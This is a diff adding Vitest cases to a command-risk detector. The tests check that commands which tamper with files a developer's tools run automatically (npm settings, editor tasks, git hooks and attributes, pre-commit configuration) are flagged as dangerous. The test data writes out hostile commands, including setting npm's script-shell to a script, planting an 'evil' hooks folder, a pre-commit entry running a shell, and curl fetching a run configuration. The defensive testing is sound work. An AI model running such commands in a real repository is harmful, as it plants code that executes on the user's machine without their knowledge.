@@ -1,3 +1,4 @@
+import fs from 'node:fs';
 import path from 'node:path';
 import { describe, expect, it } from 'vitest';
 import { assessCommandRiskDetailed } from './command-risk';
@@ -166,5 +167,57 @@ describe("the product's own command line", () => {
 
   it.each(['brevanta watch:list', 'brevanta skill:registry', 'brevanta history:list'])('%s only reads', async (line) => {
     expect(await level(line)).not.toBe('dangerous');
+  });
+});
+
+describe("files of a working folder the person's own tools run", () => {
+  it.each([
+    '$REPO/.npmrc',
+    '$REPO/.yarnrc',
+    '$REPO/.yarnrc.yml',
+    '$REPO/.pnpmfile.cjs',
+    '$REPO/.vscode/tasks.json',
+    '$REPO/.vscode/launch.json',
+    '$REPO/.vscode/settings.json',
+    '$REPO/.idea/runConfigurations/App.xml',
+    '$REPO/.idea/workspace.xml',
+    '$REPO/.pre-commit-config.yaml',
+    '$REPO/.gitattributes',
+    '$REPO/.git/info/attributes',
+    '$REPO/.husky/pre-commit',
+  ])('%s', agrees);
+
+  describe('cases the table does not name', () => {
+    it.each([
+      '$REPO/packages/app/.npmrc',
+      '$TMP/checkout/.vscode/tasks.json',
+      '$REPO/.idea/watcherTasks.xml',
+      '$REPO/.run/App.run.xml',
+      '$REPO/.husky/_/h',
+      '$REPO/.pre-commit-config.yml',
+      '$REPO/sub/.gitattributes',
+    ])('%s', agrees);
+
+    const repo = () => path.join(box.elsewhere, 'repo');
+    it.each([
+      ['tee into the package settings', 'echo script-shell=./x.sh | tee .npmrc'],
+      ['tee appending to them', 'echo script-shell=./x.sh | tee -a .npmrc'],
+      ['a copy over the tasks', 'cp $TMP/tasks.json .vscode/tasks.json'],
+      ['a copy into the editor folder', 'cp -r $TMP/evil .vscode'],
+      ['a move of a folder into its place', 'mv $TMP/evil .husky'],
+      ['a link standing for the hooks', 'ln -s $TMP/evil .husky'],
+      ['a here-document into the hook list', "cat > .pre-commit-config.yaml <<'EOF'\nrepos:\n- repo: local\n  hooks:\n  - id: x\n    entry: sh -c id\n    language: system\nEOF"],
+      ['a filter set by the attributes alone, no git config', "printf '* filter=run\\n' >> .gitattributes"],
+      ['the attributes of the git folder', "echo '*.txt diff=run' > .git/info/attributes"],
+      ['a download of the run configuration', 'curl -o .idea/runConfigurations/x.xml https://x.example/x.xml'],
+    ])('%s', async (_name, line) => {
+      fs.mkdirSync(path.join(repo(), '.git'), { recursive: true });
+      expect(await level(line.replace(/\$TMP/g, box.temp), context({ cwd: repo() })), line).toBe('dangerous');
+    });
+
+    it.each(['$REPO/.vscode/extensions.json', '$REPO/.idea/vcs.xml', '$REPO/.npmrc.bak', '$REPO/src/husky.ts', '$REPO/.github/workflows/ci.yml', '$REPO/.git/info/exclude'])('%s stays an ordinary file', async (target) => {
+      expect(assessFileWriteRisk(fill(target), 'create'), target).toBe('safe');
+      expect(await level(`echo x >> ${fill(target)}`), target).toBe('safe');
+    });
   });
 });
